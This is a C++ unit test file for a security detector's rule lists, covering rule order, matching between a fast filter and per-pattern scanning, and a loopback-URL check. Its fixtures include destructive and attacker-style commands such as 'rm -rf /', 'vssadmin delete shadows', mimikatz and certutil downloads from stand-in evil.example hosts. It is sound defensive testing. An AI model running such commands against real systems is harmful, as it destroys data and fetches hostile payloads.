/*
 * Checks that the rule lists give the results the detector relies on, with pattern-by-pattern
 * matching as the reference. The built-in lists are first pinned down by pattern count and set
 * order. Scan, ScanEach and the combined Rules::Scan then run on the same texts and must return
 * equal hit vectors, first on a generated corpus and then on hand-made awkward texts. Small rule
 * sets compiled inside the tests cover pattern order, literal matching and the loopback URL check.
 */
#include "internal/ioa/rules.h"

#include <gtest/gtest.h>

#include <random>
#include <string>
#include <vector>

#include "internal/ioa/behaviour.h"
#include "internal/ioa/testcorpus.h"

namespace corvane::ioa::internal {
namespace {

// Keeps the list's own order and any repeated names, so comparing the result with a literal vector
// pins each set to its position.
std::vector<std::string> names(const RuleList& list) {
  std::vector<std::string> out;
  for (const RuleSet& rs : list.sets()) {
    out.push_back(rs.name);
  }
  return out;
}

TEST(RulesTest, EveryBuiltinPatternCompilesCaseInsensitive) {
  const Rules& rules = BuiltinRules();
  size_t total = 0;
  for (const RuleList* list : {&rules.message, &rules.commandLine}) {
    EXPECT_TRUE(list->filtered());
    for (const RuleSet& rs : list->sets()) {
      for (const auto& re : rs.pats) {
        EXPECT_TRUE(re->ok()) << rs.name << ": " << re->pattern() << ": " << re->error();
        // The tool and user-agent lists are plain, case-sensitive texts.
        if (!rs.mitre.empty()) {
          // Sets with a MITRE id come from regular expressions and must carry the case-insensitive
          // prefix. Only these patterns enter the total.
          EXPECT_TRUE(re->pattern().starts_with("(?i)")) << re->pattern();
          total++;
        }
      }
    }
  }
  // Counts the patterns of both lists together, so adding or removing one in a set with a MITRE id
  // means changing this number too.
  EXPECT_EQ(total, 222u);
  // Analyze addresses the lists by position.
  EXPECT_EQ(names(rules.message),
            (std::vector<std::string>{"privilege_escalation",
                                      "lateral_movement",
                                      "data_exfiltration",
                                      "persistence",
                                      "defense_evasion",
                                      "discovery",
                                      "impact",
                                      "process_injection",
                                      "credential_access",
                                      "web_shell",
                                      "ransomware",
                                      "dns_tunneling",
                                      "c2_communication",
                                      "brute_force",
                                      "hacking_tools",
                                      "scanner_user_agents"}));
  // Position 1 must stay lolbin_abuse, because kLolbin addresses it by index. A set inserted
  // before it would shift that constant's meaning.
  EXPECT_EQ(names(rules.commandLine),
            (std::vector<std::string>{"powershell_abuse",
                                      "lolbin_abuse",
                                      "credential_access",
                                      "defense_evasion",
                                      "persistence",
                                      "impact",
                                      "lateral_movement",
                                      "discovery",
                                      "process_injection",
                                      "privilege_escalation",
                                      "powershell_policy_bypass"}));
}

// The order of the patterns decides, not the place of the match in the text. In "xxabbb" the "a"
// comes earlier, yet "b+" is listed first and wins.
TEST(RulesTest, MatchTakesTheFirstPatternInOrder) {
  RuleSet rs = compile("t", "high", "T1", {"b+", "a", "ab"});
  auto ioa = rs.match("xxabbb");
  ASSERT_TRUE(ioa.has_value());
  EXPECT_EQ(ioa->Pattern, "(?i)b+");
  EXPECT_EQ(ioa->Type, "t");
  EXPECT_EQ(ioa->Severity, "high");
  EXPECT_EQ(ioa->Mitre, "T1");
  // There is no "b" here, so the second pattern is reached, and it matches the capital letter
  // through the "(?i)" prefix.
  EXPECT_EQ(rs.match("xxAxx")->Pattern, "(?i)a");
  EXPECT_FALSE(rs.match("zzz").has_value());
}

// The one-pass filter must give exactly the hits of matching pattern by pattern: on the whole
// generated corpus (message and command line, against both lists) and on texts built to hit each
// pattern at the edges of the text.
TEST(RulesTest, FilterAgreesWithPatternByPatternOnTheCorpus) {
  const Rules& rules = BuiltinRules();
  auto corpus = testcorpus::Generate(20000, 7);
  size_t hits = 0;
  for (const model::Log& log : corpus) {
    // The message is lowered first, because the message list holds case-sensitive tool names in
    // lower case.
    const std::string m = lowerText(log.Message);
    const std::string c = commandLineFor(log);
    for (const std::string* text : {&m, &c}) {
      // Both texts run against both lists, including pairings the combined scan does not use,
      // which gives the filter more inputs to agree on.
      for (const RuleList* list : {&rules.message, &rules.commandLine}) {
        Hits fast = list->Scan(*text);
        ASSERT_EQ(fast, list->ScanEach(*text)) << *text;
        hits += static_cast<size_t>(
            std::count_if(fast.begin(), fast.end(), [](int h) { return h >= 0; }));
      }
    }
    // Both lists over the record at once, as the detector runs them.
    RecordHits both;
    rules.Scan(m, c, both);
    ASSERT_EQ(both.message, rules.message.ScanEach(m)) << m;
    // An empty command line makes the combined scan use the message instead, so the reference has
    // to switch texts in the same way.
    ASSERT_EQ(both.commandLine, rules.commandLine.ScanEach(c.empty() ? m : c)) << c;
  }
  EXPECT_GT(hits, 0u);  // the corpus does exercise matches
}

TEST(RulesTest, FilterAgreesWithPatternByPatternOnAwkwardTexts) {
  const Rules& rules = BuiltinRules();
  // The fixed seed gives the same 5000 bytes on each run, so a failure can be repeated. The values
  // span 0 to 255, which brings in NUL bytes and sequences that are not valid UTF-8.
  std::mt19937 rng(3);
  std::string noise;
  for (int i = 0; i < 5000; i++) {
    noise.push_back(static_cast<char>(rng() % 256));
  }
  // The texts put matches at the very start or end, before a trailing newline, beside 0xff bytes,
  // between blocks of noise and after a megabyte of filler. These are the places where a set
  // automaton and single patterns could differ.
  std::vector<std::string> texts = {
      "",
      "rm -rf /",
      "rm -rf /\n",
      "crontab -e",
      "history -c",
      "x http://127.0.0.1 history -c\xff sudo:\xff COMMAND=",
      noise,
      noise + " vssadmin delete shadows " + noise,
      std::string(1 << 20, 'a') + " mimikatz",
      "txt record " + std::string(70, 'Q') + " nslookup " + std::string(60, 'z') + ".x",
  };
  for (const std::string& t : texts) {
    for (const RuleList* list : {&rules.message, &rules.commandLine}) {
      EXPECT_EQ(list->Scan(t), list->ScanEach(t)) << t.substr(0, 80);
    }
    // The three command lines cover the fallback to the message (empty), a short text with a
    // match, and raw noise. With the empty one, both lists must read the message.
    for (const std::string& other : {std::string(), texts[1], noise}) {
      RecordHits both;
      rules.Scan(t, other, both);
      EXPECT_EQ(both.message, rules.message.ScanEach(t)) << t.substr(0, 80);
      EXPECT_EQ(both.commandLine, rules.commandLine.ScanEach(other.empty() ? t : other))
          << t.substr(0, 80);
    }
  }
}

TEST(RulesTest, ListsAreCaseSensitiveTexts) {
  RuleSet tools = literals("tools", kHackingTools);
  EXPECT_EQ(tools.match("beef -x")->Pattern, "beef\\ ");
  EXPECT_FALSE(tools.match("beefsteak").has_value());
  EXPECT_FALSE(tools.match("SQLMAP").has_value());  // the message is lowered before
  // The dot is escaped as well: "a.b" matches only itself, while an unescaped dot would also
  // accept "axb".
  RuleSet dots = literals("dots", std::vector<std::string_view>{"a.b"});
  EXPECT_FALSE(dots.match("axb").has_value());
  EXPECT_TRUE(dots.match("a.b").has_value());
}

TEST(RulesTest, OnlyLoopbackURLs) {
  struct Case {
    std::string text;
    bool want;
  };
  const Case cases[] = {
      {"certutil -urlcache -f http://127.0.0.1:8080/tools/app.msi app.msi", true},
      {"certutil -urlcache -f http://localhost", true},
      {"certutil -urlcache -f https://[::1]/a a", true},
      {"x http://0.0.0.0/a;http://localhost:1/b", true},
      {"certutil -urlcache -f http://127.0.0.1:8080/a a http://203.0.113.5/b", false},
      {"certutil -decode a.b64 a.exe", false},  // no URL at all: no exception
      {"certutil -urlcache -f http://203.0.113.5/a", false},
      {"certutil -urlcache -f http://127.0.0.1.evil.example/a", false},
      {"certutil -urlcache -f http://localhost@evil.example/a", false},
      // Loopback only as user information before the real host.
      {"certutil -urlcache -f http://127.0.0.1:1@evil.example/p.exe p.exe", false},
      {"certutil -urlcache -f http://[::1]:@evil.example/p.exe p.exe", false},
      {"certutil -urlcache -f http://localhost:8080", true},
      // A remote URL that only carries a loopback one in its query is still remote.
      {"certutil -urlcache -f http://evil.example/?next=http://127.0.0.1/ a", false},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(onlyLoopbackURLs(c.text), c.want) << c.text;
  }
}

}  // namespace
}  // namespace corvane::ioa::internal
